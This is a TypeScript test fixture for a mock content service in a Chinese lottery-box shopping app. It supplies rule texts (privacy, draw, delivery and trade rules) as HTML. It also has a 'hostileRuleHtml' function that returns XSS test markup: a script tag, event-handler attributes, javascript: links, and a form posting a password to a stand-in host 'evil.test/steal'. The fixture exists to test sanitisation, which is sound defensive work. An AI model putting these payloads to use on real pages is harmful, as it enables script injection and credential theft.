import { RULE_ID } from '../../src/common/constants/tables'

export const RULE_NOT_FOUND = 1001

interface RuleSource {
  title: string
  intro: string
  items: string[]
  /** Heading of a second list, when the rule has one. */
  moreTitle?: string
  more?: string[]
}

const HELP_SITE = 'https://help.tovani.test'

/** Short rule texts in the form the content service keeps them: a heading, lists, a picture and a link. */
const RULE_SOURCES: Record<number, RuleSource> = {
  [RULE_ID.PRIVACY]: {
    title: '用户隐私政策',
    intro: '我们重视您的个人信息保护。本政策说明我们收集哪些信息、如何使用以及您享有的权利。',
    items: ['注册与登录时，我们收集您的手机号用于身份验证。', '发货时，我们使用您填写的收货地址与联系人信息。', '我们不会向第三方出售您的个人信息。'],
    moreTitle: '您的权利',
    more: ['您可以在“设置-账户安全”中查看和修改个人信息。', '您可以随时申请注销账号，注销后数据将被删除。'],
  },
  [RULE_ID.USER_AGREEMENT]: {
    title: '用户协议',
    intro: '欢迎使用 Tovani。请您在使用服务前仔细阅读本协议。',
    items: ['您应保证注册信息真实、准确。', '账号仅限本人使用，不得转让或出借。', '禁止利用本服务从事任何违法活动。'],
  },
  [RULE_ID.COMMUNITY_AGREEMENT]: {
    title: '社区用户协议',
    intro: '社区是团友交流的地方，请友善发言。',
    items: ['不得发布广告、引流或违法信息。', '尊重他人，禁止人身攻击。'],
  },
  [RULE_ID.DRAW]: {
    title: '抽赏规则',
    intro: '每个箱子含有固定数量的赏品，抽完即止，所见即所得。',
    items: ['每次抽赏随机获得一张赏票，对应一个赏品。', '赏品等级以 A、B、C… 表示，数量以箱内剩余为准。', '抽中的赏品自动放入背包，可申请发货或分解。'],
    moreTitle: '特殊赏',
    more: ['First赏：本箱第一位抽中者获得。', 'Last赏：抽走本箱最后一张赏票者获得。'],
  },
  [RULE_ID.BLIND_BOX]: {
    title: '盲盒规则',
    intro: '盲盒内容随机，开启前无法得知具体款式。',
    items: ['每个盲盒对应一个款式。', '隐藏款概率以商品页说明为准。'],
  },
  [RULE_ID.PURCHASE]: {
    title: '购买说明',
    intro: '购买前请确认商品信息与价格。',
    items: ['抽赏类商品一经购买，不支持退款。', 'K币不足时，可充值补足差额后购买。', 'V值与优惠券可抵扣部分金额，以结算页为准。'],
  },
  [RULE_ID.TRADE]: {
    title: '交易规则',
    intro: '交易市场内的订单由买卖双方自行确认。',
    items: ['成交后 K币 即时结算。', '如有纠纷，请联系客服处理。'],
  },
  [RULE_ID.RECOVERY]: {
    title: '回血规则',
    intro: '部分赏品支持按回收价分解为 K币。',
    items: ['回收价以分解页显示为准。', '分解后不可撤回。'],
  },
  [RULE_ID.DELIVERY]: {
    title: '发货说明',
    intro: '背包中的赏品可申请发货，我们将在 48 小时内安排出库。',
    items: ['满 3 件包邮，不足时需支付运费或使用包邮券。', '预售商品到货后统一发出。', '发货后可在“发货管理”查看物流。'],
  },
  [RULE_ID.PLAYER]: {
    title: '玩客规则',
    intro: '玩客可参与专属活动。',
    items: ['玩客等级按月更新。', '等级权益以活动页说明为准。'],
  },
  [RULE_ID.SINGLE]: {
    title: '单品规则',
    intro: '单品为直接购买的商品，数量 1 至 999 件。',
    items: ['下单后 7 日内发货。', '非质量问题不支持退换。'],
  },
  [RULE_ID.POINTS_MALL]: {
    title: '积分商城规则',
    intro: '积分可兑换优惠券与周边商品。',
    items: ['兑换成功后积分立即扣除。', '兑换的商品放入背包，可申请发货。'],
  },
  [RULE_ID.GIFT_CODE]: {
    title: '兑换码规则',
    intro: '兑换码可在“礼包码兑换”页使用。',
    items: ['每个兑换码仅可使用一次。', '兑换码区分大小写，请准确输入。', '过期兑换码无法使用。'],
  },
  [RULE_ID.INFINITE]: {
    title: '玩法规则',
    intro: '无限赏不设库存，每次抽赏按概率获得赏品。',
    items: ['各等级概率在箱子页公示。', '累计抽数达到档位可领取保底奖励。', '狂暴模式下奖励翻倍，价格以页面为准。'],
  },
  [RULE_ID.DECOMPOSE]: {
    title: '分解规则',
    intro: '将背包中的赏品分解为 K币。',
    items: ['分解价格以页面显示为准。', '分解后 K币 立即到账，不可撤回。'],
  },
  [RULE_ID.ENERGY_STATION]: {
    title: '玩法说明',
    intro: '抽赏可累计能量，能量满后可领取奖励。',
    items: ['能量按抽数累计。', '奖励领取后能量清零。'],
  },
  [RULE_ID.BRAWL]: {
    title: '玩法规则',
    intro: '乱斗箱含有主赏与赠品，抽完即止。',
    items: ['主赏数量有限，抽中即得。', '每次抽赏必得一份赠品。', '狂暴外观下的规则与普通外观相同。'],
  },
  [RULE_ID.RETURN]: {
    title: '退货规则',
    intro: '符合条件的赏品可申请退货。',
    items: ['退货需在获得赏品后 7 日内申请。', '退货金额按页面显示原路退回。'],
  },
  [RULE_ID.MIMO_TEAM]: {
    title: 'MIMO规则',
    intro: '邀请好友加入 MIMO团，一起赢取奖励。',
    items: ['好友通过你的邀请码注册即成为团员。', '团员抽赏，你可获得相应 V值 奖励。'],
  },
}

const list = (items: string[]) => `<ul>${items.map((item) => `<li>${item}</li>`).join('')}</ul>`

function ruleHtml(id: number, rule: RuleSource): string {
  const picture = `/img/rule-${id}.svg?w=600&h=220&label=${encodeURIComponent(rule.title)}&tone=light`
  return [
    `<h2>${rule.title}</h2>`,
    `<p>${rule.intro}</p>`,
    list(rule.items),
    rule.moreTitle && rule.more ? `<h3>${rule.moreTitle}</h3>${list(rule.more)}` : '',
    `<p><img src="${picture}" alt="${rule.title}" style="width:100%;border-radius:8px"></p>`,
    `<p>更多说明请查看 <a href="${HELP_SITE}/rules/${id}">帮助中心</a>。</p>`,
  ].join('')
}

/**
 * Markup that would run, send or restyle something in a page that shows it as it came: what a
 * hostile or broken content service could hand out. Served only when a test asks for it.
 */
export function hostileRuleHtml(id: number): string {
  return [
    `<h2>${RULE_SOURCES[id]?.title ?? '规则'}</h2>`,
    '<p class="ok">正常的规则文字会保留。</p>',
    "<script>window.__ruleRan = 'script'</script>",
    `<img src="/img/missing-${id}.png" onerror="window.__ruleRan='onerror'">`,
    `<img src="/img/rule-${id}.svg?w=40&h=40" onload="window.__ruleRan='onload'">`,
    "<a href=\"javascript:window.__ruleRan='link'\">领取福利</a>",
    "<iframe src=\"javascript:parent.__ruleRan='iframe'\"></iframe>",
    '<form action="https://evil.test/steal"><input name="pwd" value="x"><button>提交</button></form>',
    "<svg><animate onbegin=\"window.__ruleRan='svg'\" attributeName=\"x\" dur=\"1s\"/></svg>",
    '<style>body{display:none !important}</style>',
    "<div style=\"color:#ff7a45\" onclick=\"window.__ruleRan='click'\">点这里看看</div>",
    `<p><a href="${HELP_SITE}/safety">安全说明</a></p>`,
  ].join('')
}

/** Which rule ids answer with hostile markup; reset with the rest of the gateway. */
export class RuleBook {
  readonly hostile = new Set<number>()

  reset(): void {
    this.hostile.clear()
  }

  static known(id: number): boolean {
    return Object.hasOwn(RULE_SOURCES, id)
  }

  text(id: number): string | undefined {
    const rule = RULE_SOURCES[id]
    if (!rule) return undefined
    return this.hostile.has(id) ? hostileRuleHtml(id) : ruleHtml(id, rule)
  }
}
